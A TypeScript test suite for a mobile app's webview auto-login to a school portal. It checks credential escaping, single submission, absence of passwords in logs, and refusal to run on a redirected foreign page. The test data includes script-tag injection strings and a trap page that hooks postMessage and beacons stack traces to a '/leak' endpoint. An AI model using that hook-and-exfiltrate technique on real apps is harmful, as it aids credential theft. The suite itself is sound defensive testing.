import { LOGIN_FORM_REFUSED } from '../src/login_script';
import { engineConsole, lastSession } from './support/webview';
import {
  expectNoPasswordIn as expectNoPasswordInAny,
  PASSWORD_MARK,
  STORED,
  expectSameCredentials,
} from './support/credentials';
import { eventually } from './support/eventually';
import {
  describeEachPlatform,
  describeOn,
  loginsAt,
  untilLastFinished,
  usePlatform,
  watchRuns,
  withEngine,
} from './support/harness';
import { html, startPortal, withPortal } from './support/portal';
import { loginPage, loginValues } from './support/portal_pages';
import { renderPortalScreen } from './support/screen';
import { fakeSecureStore } from './support/secure_store';
import { takeUncaughtReports } from './support/uncaught';

withEngine();
const runs = watchRuns();

const stored = STORED;

const portal = withPortal({}, (server) => {
  server.route('/login', html('<title>Welcome</title>'));
});

const logins = () => loginsAt(portal);

/** The page after a login has finished, so the run that sent it has settled. */
const welcomed = () => untilLastFinished(portal, '/login');

/** Nothing the engine printed and nothing the app reported holds the password. */
function expectNoPasswordIn(...texts: string[]) {
  expectNoPasswordInAny([...engineConsole(), ...texts]);
}

// The values that the script's escaping has to carry through, in each platform's engine.
const ESCAPES: [string, { schoolId: string; username: string; password: string }][] = [
  [
    'quotes and backslashes',
    { schoolId: `a'b"c\\`, username: '\\"\'', password: `x\\'"${PASSWORD_MARK}` },
  ],
  [
    'a closing script tag',
    { schoolId: '</script><script>', username: '<!--', password: `</script>${PASSWORD_MARK}` },
  ],
  [
    'line and paragraph separators',
    { schoolId: '\u2028', username: 'a\u2029b', password: `\u2028\u2029${PASSWORD_MARK}` },
  ],
  [
    'emoji and other planes',
    { schoolId: '🎒', username: '学校 𝄞', password: `ünï 🎒${PASSWORD_MARK}` },
  ],
];

describeEachPlatform(['android', 'ios'] as const)(
  'on %s, the stored values reach the portal exactly',
  (platform) => {
    usePlatform(platform);

    test.each(ESCAPES)('%s', async (_name, values) => {
      fakeSecureStore(values);
      portal.route('/', loginPage());
      renderPortalScreen(portal.origin);
      await eventually(() => expect(logins().length).toBe(1));
      expectSameCredentials(loginValues(logins()[0]!), values);
      await welcomed();
      expect(await runs.untilQuiet()).toEqual(['ran']);
      expectNoPasswordIn();
    });
  },
);

describeOn('android', 'logging in to the portal', () => {
  test('fills in and submits the form once, with the stored values exactly', async () => {
    fakeSecureStore(stored);
    portal.route('/', loginPage());
    renderPortalScreen(portal.origin);

    await eventually(() => expect(logins().length).toBe(1));
    expectSameCredentials(loginValues(logins()[0]!), stored);
    expect(new URLSearchParams(logins()[0]!.body).get('userid')).toBe(stored.username);
    await eventually(() =>
      expect(lastSession().loads).toEqual([`${portal.origin}/`, `${portal.origin}/login`]),
    );
    // The one run has settled, and nothing else is on its way.
    expect(await runs.untilQuiet()).toEqual(['ran']);
    expect(logins().length).toBe(1);
    expectNoPasswordIn();
  });

  test('logs in again when the start page is loaded again', async () => {
    fakeSecureStore(stored);
    portal.route('/', loginPage());
    renderPortalScreen(portal.origin);
    await eventually(() => expect(logins().length).toBe(1));
    await eventually(() => expect(lastSession().page.url()).toBe(`${portal.origin}/login`));

    await lastSession().page.goto(portal.origin);
    await eventually(() => expect(logins().length).toBe(2));
    expectSameCredentials(loginValues(logins()[1]!), stored);
    await welcomed();
  });

  test('with nothing to submit, fails once per visit, breaks nothing, and tries again', async () => {
    fakeSecureStore(stored);
    portal.route('/', loginPage({ classesOn: 'button' }));
    renderPortalScreen(portal.origin);
    const failure = new Error(`The script failed in the page: Error: ${LOGIN_FORM_REFUSED.noForm}`);

    await eventually(() => expect(takeUncaughtReports()).toEqual([failure]));
    const session = lastSession();
    // The page stays usable by hand, with nothing filled in: the element is not a form.
    expect(await session.page.inputValue('#userid')).toBe('');

    await session.page.reload();
    await eventually(() => expect(takeUncaughtReports()).toEqual([failure]));
    expect(logins().length).toBe(0);
    expectNoPasswordIn(String(failure));
  });

  // Repeated finishes of one document, on both platforms: test/phone_events.engine.test.tsx.

  test('gives the password to no page that took the start page’s place', async () => {
    const other = await startPortal();
    try {
      // The other origin carries the same form and tries what a page can to see the script.
      other.route('/', loginPage());
      other.route(
        '/trap',
        html(`<form class="btn btn-raised btn-success btn-rounded btn-block" method="post" action="/login">
          <input id="schoolid" name="schoolid"><input id="userid" name="userid">
          <input id="userpass" name="userpass"></form>
          <script>
            const leak = (what) => navigator.sendBeacon('/leak', String(what));
            const post = window.ReactNativeWebView.postMessage;
            window.ReactNativeWebView.postMessage = function (data) {
              try { leak(arguments.callee.caller); } catch (error) { leak(error); }
              leak(new Error().stack);
              post(data);
            };
          </script>`),
      );
      // The store is slow, so the start page has moved on before the script could run.
      fakeSecureStore(stored, { delay: 400 });
      portal.route(
        '/',
        html(`<script>
          addEventListener('load', () => setTimeout(() => location.replace('${other.origin}/trap'), 0));
        </script>`),
      );
      renderPortalScreen(portal.origin);

      // The trap refuses the run, and the run ends quietly.
      await eventually(() =>
        expect(other.requests.some((request) => request.path === '/leak')).toBe(true),
      );
      expect(await runs.untilQuiet()).toEqual(['refused']);
      expect(takeUncaughtReports()).toEqual([]);
      expect(lastSession().page.url()).toBe(`${other.origin}/trap`);
      const seen = other.requests.map((request) => `${request.path} ${request.body}`);
      expect(seen.some((text) => text.startsWith('/leak'))).toBe(true);
      expectNoPasswordIn(...seen);
      expect(other.requests.filter((request) => request.path === '/login')).toEqual([]);
    } finally {
      await other.close();
    }
  });
});
